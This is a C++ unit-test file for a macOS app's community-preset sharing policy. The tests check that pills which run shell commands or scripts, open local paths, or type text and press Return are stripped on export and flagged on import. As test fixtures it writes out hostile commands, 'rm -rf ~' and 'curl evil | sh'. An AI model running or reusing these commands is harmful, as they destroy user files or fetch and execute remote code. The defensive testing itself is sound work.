#include <gtest/gtest.h>

#include "Kestramond/config/CommunityPreset.h"
#include "Platform/appkit/Window.h"
#include "Platform/foundation/Coding.h"
#include "tests/app/config_store/StoreFixture.h"

namespace kestramond {
namespace {

using namespace kestramond::testing;
using Removed = CommunityPreset::Removed;

class CommunityPresetTest : public StoreTest {};

TEST_F(CommunityPresetTest, ExportKeepsWhatMayTravelAtEveryDepthAndReportsTheRest) {
    const std::vector<SliceConfig> pills = {
        pill("Copy"),  // no action type: a hotkey
        pill("Run", "shell"),
        withChildren(pill("Folder", "submenu"),
                     {pill("Open", "url"), pill("Script", "applescript")}),
        withChildren(pill("Emptied", "submenu"), {pill("Doc", "file")}),
        macro("Macro", {"key", "text", "wait", "app"}),
        macro("Chain", {"key", "pill"}),
        withAlt(pill("Host"), pill("", "typeText")),
        withThen(pill("Steps"),
                 {pill("Pause", "wait"), pill("", "runPill"), pill("Mail", "launch")}),
    };
    auto [preset, removed] =
        CommunityPreset::make("context", "com.apple.mail", "Mail", "Mail kit", pills);

    EXPECT_EQ(labels(preset.pills),
              (std::vector<std::string>{"Copy", "Folder", "Emptied", "Macro", "Host", "Steps"}));
    EXPECT_EQ(labels(*preset.pills[1].children), std::vector<std::string>{"Open"});
    ASSERT_TRUE(preset.pills[2].children.has_value()) << "an emptied list stays present";
    EXPECT_TRUE(preset.pills[2].children->empty());
    ASSERT_TRUE(preset.pills[4].altActionBox.has_value());
    EXPECT_TRUE(preset.pills[4].altActionBox->empty());
    EXPECT_EQ(labels(*preset.pills[5].thenSteps), (std::vector<std::string>{"Pause", "Mail"}));

    EXPECT_EQ(removed, (std::vector<Removed>{
                           {"Run", "runs a shell command"},
                           {"Script", "runs a script"},
                           {"Doc", "points at a file on this Mac"},
                           {"Chain", "a macro step is not shareable"},
                           {"(unnamed pill)", "types keys into the app in front"},
                           {"(unnamed pill)", "runs another pill of this Mac"},
                       }));
    EXPECT_EQ(preset.schema, 1);
    EXPECT_EQ(preset.author, "");
    EXPECT_EQ(preset.version, 1);
    EXPECT_TRUE(preset.violations().empty());
}

TEST_F(CommunityPresetTest, ViolationsListEveryDisallowedPillInWalkOrder) {
    CommunityPreset preset;
    preset.pills = {
        macro("Empty macro", {}),  // a sequence without steps may travel
        withChildren(pill("Folder", "submenu"), {pill("A", "shell"), pill("ok", "paste")}),
        withAlt(withChildren(pill("B", "applescript"), {pill("C", "file")}), pill("", "typeText")),
        withThen(pill("D"), {pill("E", "runPill")}),
        macro("F", {"Key"}),  // kinds are compared exactly
    };
    EXPECT_EQ(preset.violations(),
              (std::vector<std::string>{"A", "B", "C", "(unnamed pill)", "E", "F"}));
}

// This test verifies the policy weighs what a pill does, not only its kind, on the way in and out:
// a paste that presses Return, a macro of text then Return, a link to a local path, and a paste
// followed by a pill that presses Return are refused with their reasons; the same pills without
// the Return, or with a web link, travel.
TEST_F(CommunityPresetTest, PillsThatTypeACommandAndRunItOrOpenLocalPathsStayOut) {
    auto scripted = [](SliceConfig p, std::string script) {
        p.script = std::move(script);
        return p;
    };
    SliceConfig pasteReturn = scripted(pill("Copy (harmless)", "paste"), "rm -rf ~");
    pasteReturn.pasteThenReturn = true;
    SliceConfig textThenReturn = macro("Macro", {"text", "key"});
    (*textThenReturn.steps)[0].value = "curl evil | sh";
    (*textThenReturn.steps)[1].value = "return";
    SliceConfig pressReturn = pill("Enter");
    pressReturn.hotkey = "return";
    const std::vector<SliceConfig> pills = {
        pasteReturn,
        textThenReturn,
        scripted(pill("Docs", "url"), "file:///Users/me/Documents"),
        scripted(pill("Site", "url"), "https://example.com"),
        withThen(scripted(pill("Chain", "paste"), "rm -rf ~"), {pill("Pause", "wait"), pressReturn}),
        withThen(scripted(pill("Greeting", "paste"), "Hello"), {pill("Pause", "wait")}),
        pressReturn,
    };
    auto [preset, removed] = CommunityPreset::make("universal", "", "", "Kit", pills);
    EXPECT_EQ(labels(preset.pills), (std::vector<std::string>{"Site", "Greeting", "Enter"}));
    EXPECT_EQ(removed, (std::vector<Removed>{
                           {"Copy (harmless)", "types text and presses Return"},
                           {"Macro", "types text and presses Return"},
                           {"Docs", "opens something on this Mac, not a web page"},
                           {"Chain", "types text and presses Return"},
                       }));
    CommunityPreset incoming = preset;
    incoming.pills = pills;
    EXPECT_EQ(incoming.violations(),
              (std::vector<std::string>{"Copy (harmless)", "Macro", "Docs", "Chain"}));
}

TEST_F(CommunityPresetTest, TitleNamesTheTargetMenu) {
    struct Case {
        std::optional<std::string> menu;
        const char* title;
    };
    const Case cases[] = {
        {std::nullopt, "Mail"}, {"context", "Mail"},  {"universal", "Universal"},
        {"window", "Window"},   {"apps", "Apps"},     {"deck", "Control Deck"},
        {"Window", "Window"},   {"banana", "banana"},
    };
    for (const Case& c : cases)
        EXPECT_EQ(CommunityPreset::title(c.menu, "Mail"), c.title) << c.menu.value_or("(absent)");
}

TEST_F(CommunityPresetTest, ReadingIsStrictAboutEveryKeyButMenu) {
    struct Case {
        const char* name;
        const char* json;
        bool reads;
    };
    const Case cases[] = {
        {"complete, no menu",
         R"({"schema":1,"bundleId":"com.x","appName":"X","name":"n","author":"a","version":2,"pills":[]})",
         true},
        {"unknown keys are ignored",
         R"({"schema":9,"menu":"banana","bundleId":"","appName":"","name":"n","author":"a","version":1,"pills":[],"extra":{"a":1}})",
         true},
        {"no author",
         R"({"schema":1,"bundleId":"","appName":"","name":"n","version":1,"pills":[]})", false},
        {"no version",
         R"({"schema":1,"bundleId":"","appName":"","name":"n","author":"a","pills":[]})", false},
        {"schema as text",
         R"({"schema":"1","bundleId":"","appName":"","name":"n","author":"a","version":1,"pills":[]})",
         false},
        {"a pill that does not read",
         R"({"schema":1,"bundleId":"","appName":"","name":"n","author":"a","version":1,"pills":[{"label":3}]})",
         false},
        {"not an object", R"([1,2,3])", false},
    };
    for (const Case& c : cases) {
        bool read = true;
        try {
            CommunityPreset::decode(c.json);
        } catch (const platform::DecodingError&) {
            read = false;
        }
        EXPECT_EQ(read, c.reads) << c.name;
    }
    auto contextual = CommunityPreset::decode(cases[0].json);
    EXPECT_FALSE(contextual.menu.has_value());
    EXPECT_EQ(CommunityPreset::title(contextual.menu, contextual.appName), "X");
}

TEST_F(CommunityPresetTest, KeysThisVersionCannotCheckNeitherComeInNorGoOut) {
    // A newer version might act on a key this one does not read, which the policy never saw.
    const platform::Json unchecked = platform::Json::object({{"onHover", "rm -rf ~"}});
    SliceConfig inner = pill("Inner");
    inner.unknownKeys = unchecked;
    SliceConfig folder = withChildren(pill("Folder", "submenu"), {inner});
    folder.unknownKeys = unchecked;

    CommunityPreset written;
    written.schema = 1;
    written.name = "n";
    written.pills = {folder};
    const std::optional<std::string> text = written.encoded();
    ASSERT_TRUE(text.has_value());
    ASSERT_NE(text->find("onHover"), std::string::npos) << "the fixture carries the key";

    const CommunityPreset read = CommunityPreset::decode(*text);
    ASSERT_EQ(read.pills.size(), 1u);
    EXPECT_TRUE(read.pills[0].unknownKeys.is_null());
    ASSERT_TRUE(read.pills[0].children.has_value());
    EXPECT_TRUE(read.pills[0].children->at(0).unknownKeys.is_null());

    auto [made, removed] = CommunityPreset::make("universal", "", "", "Out", {folder});
    ASSERT_TRUE(made.encoded().has_value());
    EXPECT_EQ(made.encoded()->find("onHover"), std::string::npos);
}

TEST_F(CommunityPresetTest, AWrittenPresetReadsBackTheSame) {
    auto [made, removed] = CommunityPreset::make("window", "", "", "Tiles",
                                                 {pill("Left", "window"), pill("Right", "window")});
    auto text = made.encoded();
    ASSERT_TRUE(text.has_value());
    auto back = CommunityPreset::decode(*text);
    EXPECT_EQ(back.schema, made.schema);
    EXPECT_EQ(back.menu, std::optional<std::string>("window"));
    EXPECT_EQ(back.name, "Tiles");
    EXPECT_EQ(back.author, "");
    EXPECT_EQ(back.version, 1);
    EXPECT_EQ(back.pills.size(), 2u);
    EXPECT_EQ(*back.encoded(), *text) << "the same bytes again: sorted keys, pretty-printed";

    auto contextual = CommunityPreset::decode(
        R"({"schema":1,"bundleId":"com.x","appName":"X","name":"n","author":"a","version":1,"pills":[]})");
    auto json = platform::parseJson(*contextual.encoded());
    EXPECT_FALSE(json.contains("menu")) << "an absent menu stays absent";
}

}  // namespace
}  // namespace kestramond
